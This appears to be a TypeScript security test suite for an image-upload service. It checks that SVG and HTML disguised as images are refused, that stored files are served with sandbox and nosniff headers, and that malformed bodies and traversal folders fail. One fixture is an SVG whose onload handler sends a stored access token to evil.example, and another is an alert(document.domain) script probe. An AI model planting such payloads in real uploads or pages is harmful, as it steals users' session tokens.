/*
 * Drives the upload endpoint and the image storage over real HTTP against one local service.
 * Before each test the service is reset and a new sign-in fills the shared `token`, which `upload`
 * reads when it is called. `upload` posts a multipart form and returns the JSON envelope; a path
 * from its `Data.Path` then goes to `served`, which fetches the object back with the headers that
 * guard it. Malformed bodies are written by hand and sent with `fetch` directly, because
 * `FormData` only makes well-formed ones.
 */
import { readFileSync } from 'node:fs';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { fileService } from '../../src/test_support/local_service';
import { signIn } from '../../src/test_support/service_session';

const origin = await fileService();
let token = '';

const png = readFileSync(new URL('../seed/images/voucher.png', import.meta.url));
/**
 * Latin-1 turns each character up to U+00FF into exactly one byte, so text and byte lists can be
 * mixed without shifting offsets: 'JFIF\0' adds five bytes.
 */
const bytes = (...parts: (number[] | string)[]) => Buffer.concat(parts.map((part) => (typeof part === 'string' ? Buffer.from(part, 'latin1') : Buffer.from(part))));
const jpeg = bytes([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10], 'JFIF\0');
const gif = bytes('GIF89a', [1, 0, 1, 0, 0, 0, 0]);
/**
 * Four bytes of 'RIFF' and four of size put 'WEBP' at offset 8, where `imageTypeOf` compares it.
 * The check reads nothing beyond those two marks, so no decodable picture is needed.
 */
const webp = bytes('RIFF', [26, 0, 0, 0], 'WEBPVP8L', [13, 0, 0, 0, 0x2f]);
const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//evil.example/?\'+localStorage.getItem(\'CapacitorStorage.FENDRIX9.Access-Token\'))"/>');
const html = Buffer.from('<!doctype html><script>alert(document.domain)</script>');

interface Sent {
  name: string;
  type: string;
  bytes: Buffer;
}

/**
 * The default headers are evaluated on each call, so they carry the token of the current test.
 * Passing `undefined` keeps them, while passing `{}` sends no token at all. No content type is set
 * here, because `fetch` must write it with the boundary it chose for the form.
 */
async function upload(files: Sent[], headers: Record<string, string> = { 'Access-Token': token }, root = '/distribute/agent/') {
  const form = new FormData();
  // The files go before `Root`, so the service has to read every part before it can judge the
  // folder.
  for (const file of files) form.append('Files', new Blob([new Uint8Array(file.bytes)], { type: file.type }), file.name);
  form.append('Root', root);
  form.append('Name', '');
  const response = await fetch(`${origin}/upload/image/UploadToOss/`, { method: 'POST', headers, body: form });
  return response.json() as Promise<{ Code: string; Command: string; Data: { Host: string; Path: string[] } | null; Message: string }>;
}

/** A stored object as the storage serves it (under `base`, "/oss" or an escaped spelling of it). */
async function served(path: string, base = '/oss') {
  // The address is joined as it stands; URL parsing keeps escapes such as "%6F", so the service
  // receives the spelling under test.
  const response = await fetch(`${origin}${base}${path}`);
  return {
    status: response.status,
    type: response.headers.get('content-type'),
    nosniff: response.headers.get('x-content-type-options'),
    policy: response.headers.get('content-security-policy'),
    bytes: Buffer.from(await response.arrayBuffer()),
  };
}

beforeEach(async () => {
  // The reset has to finish before the sign-in, so that the token is issued in the state the test
  // will use.
  await fetch(`${origin}/__test__/reset`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: '{}' });
  token = await signIn(origin);
});

describe('the upload of pictures', () => {
  it.each<[string, Sent, string]>([
    ['a PNG', { name: 'voucher.png', type: 'image/png', bytes: png }, '.png'],
    ['a JPEG', { name: 'photo.jpeg', type: 'image/jpeg', bytes: jpeg }, '.jpg'],
    ['a GIF', { name: 'moving.gif', type: 'image/gif', bytes: gif }, '.gif'],
    ['a WebP', { name: 'small.webp', type: 'image/webp', bytes: webp }, '.webp'],
    // The stored path's ending comes from the type, not from the name the client gave.
    ['a PNG named as a page', { name: 'index.html', type: 'image/png', bytes: png }, '.png'],
  ])('stores %s and serves it back with its type, never sniffed and never run as a page', async (_name, file, ending) => {
    const answer = await upload([file]);
    expect(answer.Code).toBe('CORRECT');
    const [path] = answer.Data!.Path;
    expect(path.endsWith(ending)).toBe(true);
    // The type is compared exactly, so even an added charset would fail, and the bytes must come
    // back unchanged.
    expect(await served(path)).toEqual({ status: 200, type: file.type, nosniff: 'nosniff', policy: 'sandbox', bytes: file.bytes });
  });

  // A file is refused when its declared type is not one of the kept ones, or when its bytes do not
  // begin as that type requires. The declared string is looked up whole, so a list of types
  // matches nothing even with real PNG bytes. An empty file is shorter than any signature. Types
  // are worked out for all files before the first is stored, so one bad file refuses the whole
  // request.
  it.each<[string, Sent[]]>([
    ['an SVG', [{ name: 'avatar.svg', type: 'image/svg+xml', bytes: svg }]],
    ['an SVG declared as a PNG', [{ name: 'avatar.png', type: 'image/png', bytes: svg }]],
    ['an HTML page declared as a PNG', [{ name: 'avatar.png', type: 'image/png', bytes: html }]],
    ['an HTML page declared as a PNG and HTML', [{ name: 'avatar.png', type: 'image/png,text/html', bytes: png }]],
    ['a JPEG declared as a PNG', [{ name: 'avatar.png', type: 'image/png', bytes: jpeg }]],
    ['a type the storage does not keep', [{ name: 'a.bmp', type: 'image/bmp', bytes: bytes('BM', [0, 0, 0, 0]) }]],
    ['an empty file', [{ name: 'a.png', type: 'image/png', bytes: Buffer.alloc(0) }]],
    [
      'a good PNG beside a page',
      [
        { name: 'a.png', type: 'image/png', bytes: png },
        { name: 'b.png', type: 'image/png', bytes: html },
      ],
    ],
  ])('refuses %s with a message', async (_name, files) => {
    const answer = await upload(files);
    expect(answer).toEqual({ Code: 'ERROR', Command: '', Data: null, Message: '仅支持上传 PNG、JPEG、WebP 或 GIF 图片' });
  });

  // The session is checked before the body is read, so a valid picture makes no difference here.
  it.each<[string, Record<string, string>, string]>([
    ['no token', {}, 'UNAUTHORIZE'],
    ['a token the service never issued', { 'Access-Token': 'c0ffee00c0ffee00c0ffee00c0ffee00' }, 'UNAUTHORIZE'],
  ])('refuses a PNG sent with %s as a session that is gone', async (_name, headers, command) => {
    const answer = await upload([{ name: 'voucher.png', type: 'image/png', bytes: png }], headers);
    expect([answer.Code, answer.Command, answer.Data]).toEqual(['ERROR', command, null]);
  });

  it('refuses a PNG sent with a token that was logged out', async () => {
    await fetch(`${origin}/agent/agent_session/Logout`, { method: 'POST', headers: { 'Access-Token': token, 'content-type': 'application/json' }, body: '{}' });
    // `token` still holds the logged-out value, and the default headers send it again.
    const answer = await upload([{ name: 'voucher.png', type: 'image/png', bytes: png }]);
    expect([answer.Code, answer.Command]).toEqual(['ERROR', 'UNAUTHORIZE']);
  });

  it('serves the demo pictures and a missing object with the same guard', async () => {
    const seed = await served('/seed/voucher.png');
    expect([seed.status, seed.type, seed.nosniff, seed.policy]).toEqual([200, 'image/png', 'nosniff', 'sandbox']);
    const missing = await served('/distribute/agent/none.png');
    expect([missing.status, missing.nosniff, missing.policy]).toEqual([404, 'nosniff', 'sandbox']);
  });
});

describe('the storage under another spelling of its address', () => {
  // Each spelling decodes to "/oss", since %6F is "o" and %73 is "s"; hex digits may be in either
  // case.
  it.each(['/%6Fss', '/%6fss', '/o%73s', '/%6F%73%73'])('%s serves a stored object with the same guard, or nothing', async (base) => {
    const [path] = (await upload([{ name: 'voucher.png', type: 'image/png', bytes: png }])).Data!.Path;
    for (const object of [path, '/seed/voucher.png']) {
      const answer = await served(object, base);
      expect([answer.nosniff, answer.policy], `${base}${object}`).toEqual(['nosniff', 'sandbox']);
      // A status other than 200 is accepted too, but the two guard headers are required either
      // way.
      if (answer.status === 200) expect(answer.type).toBe('image/png');
    }
  });

  // Decoded once, "/%2541" is "/%41"; a second decoding would make it "/A". For "/%25" and "%25E0"
  // a second decoding would throw, as "%" and "%E0" are not complete escapes. Each must end as a
  // plain 404.
  it('takes a stored path as the router decoded it, once', async () => {
    // "%25" is a "%" of the path, not the start of a second escape.
    for (const path of ['/%25', '/%2541', '/distribute/%25E0']) {
      const answer = await served(path);
      expect([answer.status, answer.nosniff, answer.policy], path).toEqual([404, 'nosniff', 'sandbox']);
    }
  });
});

describe('upload bodies the multipart reader cannot read', () => {
  let internalErrors: unknown[][] = [];
  // This runs after the file-level hook, so the spy records nothing from the reset or the sign-in.
  beforeEach(() => {
    internalErrors = [];
    vi.spyOn(console, 'error').mockImplementation((...line: unknown[]) => {
      internalErrors.push(line);
    });
  });
  afterEach(() => {
    vi.restoreAllMocks();
  });

  // A part ends without a line break; whoever joins parts adds the "\r\n" that must precede the
  // next boundary. With an empty `file` the part is a plain field.
  const part = (name: string, value: string, file = '') => `--b0\r\nContent-Disposition: form-data; name="${name}"${file && `; filename="${file}"\r\nContent-Type: image/png`}\r\n\r\n${value}`;
  // Latin-1 keeps each picture byte as one character, and encoding the body the same way restores
  // it. UTF-8 would turn a byte such as 0x89 into two.
  const whole = `${part('Root', '/distribute/agent/')}\r\n${part('Files', png.toString('latin1'), 'a.png')}\r\n--b0--\r\n`;

  // The text after the picture is 10 characters long, so cutting 200 removes 190 bytes of the
  // picture itself; the seed picture must stay larger than that.
  it.each<[string, string, string, number]>([
    ['no boundary', 'multipart/form-data', whole, 400],
    ['an empty boundary', 'multipart/form-data; boundary=', whole, 415],
    ['a boundary the body does not use', 'multipart/form-data; boundary=zz', whole, 400],
    ['bytes that are no parts', 'multipart/form-data; boundary=b0', 'garbage', 400],
    ['a body cut inside a field', 'multipart/form-data; boundary=b0', part('Root', '/distri'), 400],
    ['a body cut inside the picture', 'multipart/form-data; boundary=b0', whole.slice(0, whole.length - 200), 400],
    ['a body without its closing boundary', 'multipart/form-data; boundary=b0', whole.slice(0, whole.lastIndexOf('--b0--')), 400],
  ])('%s: a refusal in the envelope, no internal error', async (_name, type, body, status) => {
    const response = await fetch(`${origin}/upload/image/UploadToOss/`, { method: 'POST', headers: { 'Access-Token': token, 'content-type': type }, body: Buffer.from(body, 'latin1') });
    expect(response.status).toBe(status);
    const answer = (await response.json()) as { Code: string; Data: unknown; Message: string };
    expect([answer.Code, answer.Data]).toEqual(['ERROR', null]);
    expect(answer.Message).toMatch(/^请求无效: /);
    expect(internalErrors).toEqual([]);
  });

  // Shows that the refusals above come from the changed type or the cut, not from how `whole` is
  // built.
  it('still stores the whole body that the cut ones came from', async () => {
    const response = await fetch(`${origin}/upload/image/UploadToOss/`, {
      method: 'POST',
      headers: { 'Access-Token': token, 'content-type': 'multipart/form-data; boundary=b0' },
      body: Buffer.from(whole, 'latin1'),
    });
    expect((await response.json()).Code).toBe('CORRECT');
  });
});

describe('the folder of an upload', () => {
  const sent = [{ name: 'voucher.png', type: 'image/png', bytes: png }];
  // The two slashes count: 198 letters make exactly 200 characters, the longest folder taken, and
  // 199 make 201. The third folder has 1 + 3 × 33,333 = 100,000 characters and is otherwise well
  // formed, so only its length refuses it. The last one is short but contains dots, which a folder
  // segment may not have.
  it.each<[string, string, string | undefined]>([
    ['200 characters', `/${'a'.repeat(198)}/`, undefined],
    ['201 characters', `/${'a'.repeat(199)}/`, '上传目录不能超过 200 个字符'],
    ['a hundred thousand characters', `/${'ab/'.repeat(33_333)}`, '上传目录不能超过 200 个字符'],
    ['a step up, which is no folder', '/distribute/../agent/', '上传目录无效'],
  ])('a folder of %s', async (_name, root, refusal) => {
    const answer = await upload(sent, undefined, root);
    if (refusal === undefined) {
      expect(answer.Code).toBe('CORRECT');
      expect(answer.Data!.Path[0].startsWith(root)).toBe(true);
    } else {
      expect(answer).toEqual({ Code: 'ERROR', Command: '', Data: null, Message: refusal });
    }
  });
});
